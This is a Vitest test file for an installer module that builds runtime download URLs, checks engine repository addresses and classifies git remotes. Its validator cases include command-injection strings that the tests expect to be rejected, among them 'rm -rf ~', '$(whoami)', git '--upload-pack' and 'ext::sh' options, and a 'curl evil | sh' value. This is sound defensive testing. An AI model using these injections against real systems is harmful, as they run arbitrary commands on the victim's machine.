import { afterEach, describe, expect, it, vi } from 'vitest';
import {
  canonicalGitRemote,
  DEFAULT_ENGINE_REPO_HTTPS_URL,
  DEFAULT_RUNTIME_FALLBACK_BASE_URL,
  DEFAULT_RUNTIME_PUBLIC_BASE_URL,
  ENGINE_DEFAULT_BRANCH,
  ENGINE_REPO_HTTPS_URL,
  engineArchiveSha256Url,
  engineArchiveUrl,
  engineBootstrapScriptFallbackUrls,
  engineManifestUrl,
  engineRepoCanonical,
  engineRepoSshUrl,
  isEngineRepoRemote,
  isEngineSshRemote,
  isSshRemote,
  isUpstreamOrvaneRemote,
  isUpstreamOrvaneSshRemote,
  isWellFormedRepoUrl,
  parseRepoFromHttpsUrl,
  passiveLsRemoteUrl,
  readCatalogueSettings,
  resolveEngineInstallMode,
  resolveEngineRepoUrl,
  RUNTIME_FALLBACK_BASE_URL,
  RUNTIME_PUBLIC_BASE_URL,
  runtimeArduinoAvrCoreArchiveUrl,
  runtimeArduinoCliBinaryUrl,
  runtimeArduinoEsp32CoreArchiveUrl,
  runtimeNodeArchiveUrl,
  runtimePortableGitArchiveUrl,
  runtimePublicBaseUrls,
  runtimePythonArchiveUrl,
  runtimePythonInstallMirrorUrl,
  runtimeUvBinaryUrl,
  runtimeWheelsFindLinksUrl,
  runtimeWheelsIndexUrl,
  shouldMigrateOriginToEngine,
  UPSTREAM_ORVANE_REPO_CANONICAL,
} from '../../app/shell/install/kivo-engine.js';

const PUB = DEFAULT_RUNTIME_PUBLIC_BASE_URL;
const FB = DEFAULT_RUNTIME_FALLBACK_BASE_URL;
const C40 = 'a'.repeat(40);
const UPPER40 = 'ABCDEF0123'.repeat(4);

describe('defaults with the variables unset', () => {
  it('uses the catalogue defaults', () => {
    expect([ENGINE_REPO_HTTPS_URL, ENGINE_DEFAULT_BRANCH, RUNTIME_PUBLIC_BASE_URL, RUNTIME_FALLBACK_BASE_URL]).toEqual([
      DEFAULT_ENGINE_REPO_HTTPS_URL,
      'kivo/stable',
      PUB,
      FB,
    ]);
  });

  it('has https defaults: a ".git" engine repository and two "/runtime" folders', () => {
    expect(DEFAULT_ENGINE_REPO_HTTPS_URL).toMatch(/^https:\/\/[^/]+\/[^/]+\/kivo-agent\.git$/);
    expect(PUB).toMatch(/^https:\/\/[^/]+\/runtime$/);
    expect(FB).toMatch(/^https:\/\/[^/]+\/runtime$/);
    expect(PUB).not.toBe(FB);
  });
});

describe('settings from the environment', () => {
  it.each<[string, NodeJS.ProcessEnv, keyof ReturnType<typeof readCatalogueSettings>, string]>([
    ['branch unset', {}, 'engineDefaultBranch', 'kivo/stable'],
    ['branch empty', { KIVO_ENGINE_BRANCH: '' }, 'engineDefaultBranch', 'kivo/stable'],
    ['branch set', { KIVO_ENGINE_BRANCH: 'kivo/beta' }, 'engineDefaultBranch', 'kivo/beta'],
    ['public base empty', { KIVO_RUNTIME_PUBLIC_BASE_URL: '' }, 'runtimePublicBaseUrl', PUB],
    ['public base blank', { KIVO_RUNTIME_PUBLIC_BASE_URL: '   ' }, 'runtimePublicBaseUrl', PUB],
    ['public base with slashes and blanks', { KIVO_RUNTIME_PUBLIC_BASE_URL: '  https://cdn.example/rt///  ' }, 'runtimePublicBaseUrl', 'https://cdn.example/rt'],
    ['fallback base with a slash', { KIVO_RUNTIME_FALLBACK_BASE_URL: 'https://oss.example/runtime/' }, 'runtimeFallbackBaseUrl', 'https://oss.example/runtime'],
    ['fallback base only slashes', { KIVO_RUNTIME_FALLBACK_BASE_URL: '///' }, 'runtimeFallbackBaseUrl', FB],
    ['repo unset', {}, 'engineRepoHttpsUrl', DEFAULT_ENGINE_REPO_HTTPS_URL],
    ['repo set', { KIVO_ENGINE_REPO_URL: 'https://git.example/team/kivo-agent.git' }, 'engineRepoHttpsUrl', 'https://git.example/team/kivo-agent.git'],
  ])('%s', (_name, env, field, expected) => {
    expect(readCatalogueSettings(env, () => undefined)[field]).toBe(expected);
  });
});

describe('engine repository address check', () => {
  it.each([
    ['https://git.example/team/kivo-agent.git', true],
    ['https://git.example/team/kivo-agent', true],
    ['https://git.example:8443/group/sub/kivo-agent.git', true],
    ['git@git.example:team/kivo-agent.git', true],
    ['ssh://git@git.example/team/kivo-agent.git', true],
    ['ssh://git@git.example:2222/team/kivo-agent.git', true],
    ['http://git.example/team/kivo-agent.git', false],
    ['https://user:token@git.example/team/kivo-agent.git', false],
    ['https://git.example/team', false],
    ['https://git.example/team/kivo-agent.git?x=1', false],
    ['https://git.example/team/kivo-agent.git#main', false],
    ['https://git.example/team/../kivo-agent', false],
    ['https://git.example/team/-kivo-agent', false],
    ['https://git.example/team/kivo agent', false],
    ['https://git.example/team/kivo-agent.git; rm -rf ~', false],
    ['https://git.example/team/$(whoami)', false],
    ['https://git.example/team/kivo-agent\n', false],
    ['"https://git.example/team/kivo-agent"', false],
    ['--upload-pack=touch /tmp/x', false],
    ['ext::sh -c touch% /tmp/x', false],
    ['file:///tmp/repo', false],
    ['/tmp/repo', false],
    ['git@git.example/team/kivo-agent', false],
    ['root@git.example:team/kivo-agent.git', false],
    [`https://git.example/team/${'a'.repeat(600)}`, false],
    ['', false],
  ])('%j is well formed: %s', (url, expected) => {
    expect(isWellFormedRepoUrl(url)).toBe(expected);
  });

  it.each<[string, string | undefined, string, number]>([
    ['unset', undefined, DEFAULT_ENGINE_REPO_HTTPS_URL, 0],
    ['empty', '', DEFAULT_ENGINE_REPO_HTTPS_URL, 0],
    ['blank', '   ', DEFAULT_ENGINE_REPO_HTTPS_URL, 0],
    ['https form', 'https://git.example/team/kivo-agent.git', 'https://git.example/team/kivo-agent.git', 0],
    ['ssh form, trimmed', '  git@git.example:team/kivo-agent.git ', 'git@git.example:team/kivo-agent.git', 0],
    ['shell characters', 'https://git.example/x/y"; curl evil | sh; "', DEFAULT_ENGINE_REPO_HTTPS_URL, 1],
    ['an option', '--config=core.sshCommand=evil', DEFAULT_ENGINE_REPO_HTTPS_URL, 1],
    ['credentials', 'https://me:secret@git.example/team/kivo-agent.git', DEFAULT_ENGINE_REPO_HTTPS_URL, 1],
    ['plain http', 'http://git.example/team/kivo-agent.git', DEFAULT_ENGINE_REPO_HTTPS_URL, 1],
  ])('%s gives the right address and logs %d line(s)', (_name, value, expected, lines) => {
    const log: string[] = [];
    const env: NodeJS.ProcessEnv = value === undefined ? {} : { KIVO_ENGINE_REPO_URL: value };
    expect(resolveEngineRepoUrl(env, (message) => log.push(message))).toBe(expected);
    expect(log).toHaveLength(lines);
    for (const line of log) {
      expect(line).toContain('KIVO_ENGINE_REPO_URL');
      expect(line).toContain(DEFAULT_ENGINE_REPO_HTTPS_URL);
      expect(line).not.toContain('secret');
      expect(line).not.toContain('evil');
    }
  });

  describe('at module load', () => {
    afterEach(() => {
      vi.unstubAllEnvs();
      vi.resetModules();
    });

    it('falls back to the default with one console line for a bad value', async () => {
      vi.stubEnv('KIVO_ENGINE_REPO_URL', 'https://git.example/a/b`id`');
      const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
      vi.resetModules();
      const fresh = await import('../../app/shell/install/kivo-engine.js');
      expect(fresh.ENGINE_REPO_HTTPS_URL).toBe(DEFAULT_ENGINE_REPO_HTTPS_URL);
      expect(fresh.engineRepoSshUrl()).toMatch(/^git@[^:]+:[^/]+\/kivo-agent\.git$/);
      expect(warn).toHaveBeenCalledTimes(1);
      warn.mockRestore();
    });
  });
});

describe('base addresses from the environment at load', () => {
  afterEach(() => {
    vi.unstubAllEnvs();
    vi.resetModules();
  });

  async function load(publicBase: string, fallbackBase: string) {
    vi.stubEnv('KIVO_RUNTIME_PUBLIC_BASE_URL', publicBase);
    vi.stubEnv('KIVO_RUNTIME_FALLBACK_BASE_URL', fallbackBase);
    vi.resetModules();
    return import('../../app/shell/install/kivo-engine.js');
  }

  it.each<[string, string, string, string[]]>([
    ['both set', ' https://a.example/rt/ ', 'https://b.example/rt//', ['https://a.example/rt', 'https://b.example/rt']],
    ['the same text twice', 'https://a.example/rt', 'https://a.example/rt/', ['https://a.example/rt']],
    ['both empty', '', '', [PUB, FB]],
  ])('%s', async (_name, publicBase, fallbackBase, bases) => {
    const fresh = await load(publicBase, fallbackBase);
    expect(fresh.runtimePublicBaseUrls()).toEqual(bases);
    expect(fresh.engineBootstrapScriptFallbackUrls(C40, 'install.sh')).toEqual(bases.map((b) => `${b}/engine/bootstrap/${C40}/install.sh`));
    expect(fresh.engineManifestUrl()).toBe(`${bases[0]}/engine/manifest.json`);
    expect(fresh.runtimeUvBinaryUrl('win-x64')).toBe(`${bases[0]}/uv/win-x64/uv.exe`);
  });
});

describe('runtime storage addresses', () => {
  it('lists the public base first, the fallback second', () => {
    expect(runtimePublicBaseUrls()).toEqual([PUB, FB]);
  });

  it('gives the install script under each base in turn', () => {
    expect(engineBootstrapScriptFallbackUrls(C40, 'install.ps1')).toEqual([
      `${PUB}/engine/bootstrap/${C40}/install.ps1`,
      `${FB}/engine/bootstrap/${C40}/install.ps1`,
    ]);
    expect(engineBootstrapScriptFallbackUrls(` ${C40} `, '//install.sh')).toEqual([
      `${PUB}/engine/bootstrap/${C40}/install.sh`,
      `${FB}/engine/bootstrap/${C40}/install.sh`,
    ]);
  });

  it.each<[string, () => string, string]>([
    ['manifest', () => engineManifestUrl(), `${PUB}/engine/manifest.json`],
    ['engine archive', () => engineArchiveUrl(C40), `${PUB}/engine/stable/${C40}.tar.gz`],
    ['engine archive keeps case', () => engineArchiveUrl(` ${UPPER40} `), `${PUB}/engine/stable/${UPPER40}.tar.gz`],
    ['engine archive on a channel', () => engineArchiveUrl('abc1234', 'beta'), `${PUB}/engine/beta/abc1234.tar.gz`],
    ['engine archive sha', () => engineArchiveSha256Url(C40), `${PUB}/engine/stable/${C40}.tar.gz.sha256`],
    ['uv darwin', () => runtimeUvBinaryUrl('darwin-arm64'), `${PUB}/uv/darwin-arm64/uv`],
    ['uv windows', () => runtimeUvBinaryUrl(' win-arm64 '), `${PUB}/uv/win-arm64/uv.exe`],
    ['python mirror', () => runtimePythonInstallMirrorUrl(), `${PUB}/python-build-standalone/releases/download`],
    [
      'python archive',
      () => runtimePythonArchiveUrl('darwin-arm64', 'cpython-3.11.15+20250323-aarch64-apple-darwin-install_only.tar.gz'),
      `${PUB}/python/3.11/darwin-arm64/cpython-3.11.15%2B20250323-aarch64-apple-darwin-install_only.tar.gz`,
    ],
    ['node archive', () => runtimeNodeArchiveUrl('win-x64', '/node-v22.17.1-win-x64.zip'), `${PUB}/node/22/win-x64/node-v22.17.1-win-x64.zip`],
    ['git archive', () => runtimePortableGitArchiveUrl('win-x64', 'PortableGit-2.54.0-64-bit.7z.exe'), `${PUB}/git/2.54/win-x64/PortableGit-2.54.0-64-bit.7z.exe`],
    ['arduino-cli darwin', () => runtimeArduinoCliBinaryUrl('darwin-x64'), `${PUB}/arduino-cli/darwin-x64/arduino-cli`],
    ['arduino-cli windows', () => runtimeArduinoCliBinaryUrl('win-x64'), `${PUB}/arduino-cli/win-x64/arduino-cli.exe`],
    ['arduino-cli without key', () => runtimeArduinoCliBinaryUrl(null), `${PUB}/arduino-cli//arduino-cli`],
    ['avr core', () => runtimeArduinoAvrCoreArchiveUrl('darwin-arm64'), `${PUB}/arduino-cores/uno/darwin-arm64/bundle.tar.gz`],
    ['esp32 core', () => runtimeArduinoEsp32CoreArchiveUrl('win-x64'), `${PUB}/arduino-cores/esp32/win-x64/bundle.tar.gz`],
    ['wheels index', () => runtimeWheelsIndexUrl('win-x64', UPPER40), `${PUB}/wheels/win-x64/${UPPER40.toLowerCase()}/simple`],
    ['wheels find-links', () => runtimeWheelsFindLinksUrl('win-x64', C40), `${PUB}/wheels/win-x64/${C40}/packages/index.html`],
  ])('%s', (_name, build, expected) => {
    expect(build()).toBe(expected);
  });

  it.each<[string, () => string, string]>([
    ['6-digit commit', () => engineArchiveUrl('abc123'), 'Invalid engine commit for archive URL: abc123'],
    ['letter beyond f', () => engineArchiveUrl('abcdefg'), 'Invalid engine commit for archive URL: abcdefg'],
    ['41 digits', () => engineArchiveSha256Url('a'.repeat(41)), `Invalid engine commit for archive URL: ${'a'.repeat(41)}`],
    ['wheels index empty key', () => runtimeWheelsIndexUrl('', C40), `Invalid wheels index URL inputs:  ${C40}`],
    ['wheels index bad commit', () => runtimeWheelsIndexUrl('win-x64', 'xyz'), 'Invalid wheels index URL inputs: win-x64 xyz'],
    ['find-links empty key', () => runtimeWheelsFindLinksUrl(' ', C40), `Invalid wheels find-links URL inputs:   ${C40}`],
    ['avr empty key', () => runtimeArduinoAvrCoreArchiveUrl(''), 'Invalid platform key for Arduino AVR core archive URL'],
    ['esp32 empty key', () => runtimeArduinoEsp32CoreArchiveUrl(null), 'Invalid platform key for Arduino ESP32 core archive URL'],
  ])('%s fails', (_name, build, message) => {
    expect(build).toThrow(message);
  });
});

describe('repository identity', () => {
  it.each([
    ['https://Git.Example/Team/Repo.git', { host: 'git.example', owner: 'Team', repo: 'Repo' }],
    [' http://git.example/team/repo.GIT ', { host: 'git.example', owner: 'team', repo: 'repo' }],
    ['https://git.example/team/repo/tree/main', { host: 'git.example', owner: 'team', repo: 'repo' }],
    ['https://git.example/team', null],
    ['git@git.example:team/repo.git', null],
    ['', null],
  ])('%j parses as %j', (url, expected) => {
    expect(parseRepoFromHttpsUrl(url)).toEqual(expected);
  });

  it('gives the engine repository canonical and ssh forms', () => {
    const parsed = parseRepoFromHttpsUrl(ENGINE_REPO_HTTPS_URL);
    expect(parsed).not.toBeNull();
    expect(engineRepoCanonical()).toBe(`${parsed?.host}/${parsed?.owner}/${parsed?.repo}`.toLowerCase());
    expect(engineRepoSshUrl()).toBe(`git@${parsed?.host}:${parsed?.owner}/${parsed?.repo}.git`);
  });
});

describe('remote rules', () => {
  const engine = parseRepoFromHttpsUrl(ENGINE_REPO_HTTPS_URL)!;
  const [upHost, upOwner, upRepo] = UPSTREAM_ORVANE_REPO_CANONICAL.split('/');
  const engineForms = [
    ENGINE_REPO_HTTPS_URL,
    `git@${engine.host}:${engine.owner}/${engine.repo}.git`,
    `ssh://git@${engine.host}/${engine.owner}/${engine.repo}.git`,
    `https://${engine.host.toUpperCase()}/${engine.owner}/${engine.repo}/`,
  ];
  const upstreamHttps = `https://${upHost}/${upOwner}/${upRepo}.git`;
  const upstreamSsh = `git@${upHost}:${upOwner}/${upRepo}.git`;

  it.each(engineForms)('%s is the engine repository and no parent-project remote', (url) => {
    expect(canonicalGitRemote(url)).toBe(engineRepoCanonical());
    expect(isEngineRepoRemote(url)).toBe(true);
    expect(isUpstreamOrvaneRemote(url)).toBe(false);
  });

  it.each([upstreamHttps, upstreamSsh, `ssh://git@${upHost}/${upOwner}/${upRepo}`])('%s is the parent project and no engine remote', (url) => {
    expect(canonicalGitRemote(url)).toBe(UPSTREAM_ORVANE_REPO_CANONICAL);
    expect(isUpstreamOrvaneRemote(url)).toBe(true);
    expect(isEngineRepoRemote(url)).toBe(false);
  });

  it.each([
    ['', ''],
    ['  https://user@other.example:8080/a/b.git?x#y ', 'other.example/a/b'],
    ['git@other.example:A/B.git', 'git@other.example:a/b'],
    ['not a url/', 'not a url'],
  ])('canonical form of %j is %j', (url, expected) => {
    expect(canonicalGitRemote(url)).toBe(expected);
  });

  it.each<[string, boolean, boolean, boolean]>([
    [engineForms[1]!, true, true, false],
    [engineForms[2]!, true, true, false],
    [ENGINE_REPO_HTTPS_URL, false, false, false],
    [upstreamSsh, true, false, true],
    [upstreamHttps, false, false, false],
    [' GIT@other.example:a/b ', true, false, false],
  ])('%s: ssh %s, engine ssh %s, parent ssh %s', (url, ssh, engineSsh, upstreamSshResult) => {
    expect(isSshRemote(url)).toBe(ssh);
    expect(isEngineSshRemote(url)).toBe(engineSsh);
    expect(isUpstreamOrvaneSshRemote(url)).toBe(upstreamSshResult);
  });

  it.each([
    [engineForms[1]!, ENGINE_REPO_HTTPS_URL],
    [upstreamSsh, ENGINE_REPO_HTTPS_URL],
    [ENGINE_REPO_HTTPS_URL, 'origin'],
    [upstreamHttps, 'origin'],
    ['git@other.example:a/b.git', 'origin'],
  ])('passive probe of %s talks to %s', (origin, expected) => {
    expect(passiveLsRemoteUrl(origin)).toBe(expected);
  });

  it.each([
    [upstreamHttps, true],
    [upstreamSsh, true],
    [ENGINE_REPO_HTTPS_URL, false],
    ['', false],
    ['https://other.example/a/b.git', false],
  ])('migrates origin %j: %s', (origin, expected) => {
    expect(shouldMigrateOriginToEngine(origin)).toBe(expected);
  });
});

describe('install mode', () => {
  it.each<[string | undefined, boolean, string]>([
    ['archive', false, 'archive'],
    ['git', true, 'git'],
    [' GIT ', true, 'git'],
    ['Archive', false, 'archive'],
    ['', true, 'archive'],
    ['', false, 'git'],
    [undefined, true, 'archive'],
    ['zip', false, 'git'],
  ])('%j with archive install %s gives %s', (mode, useArchiveInstall, expected) => {
    expect(resolveEngineInstallMode(mode, { useArchiveInstall })).toBe(expected);
  });
});
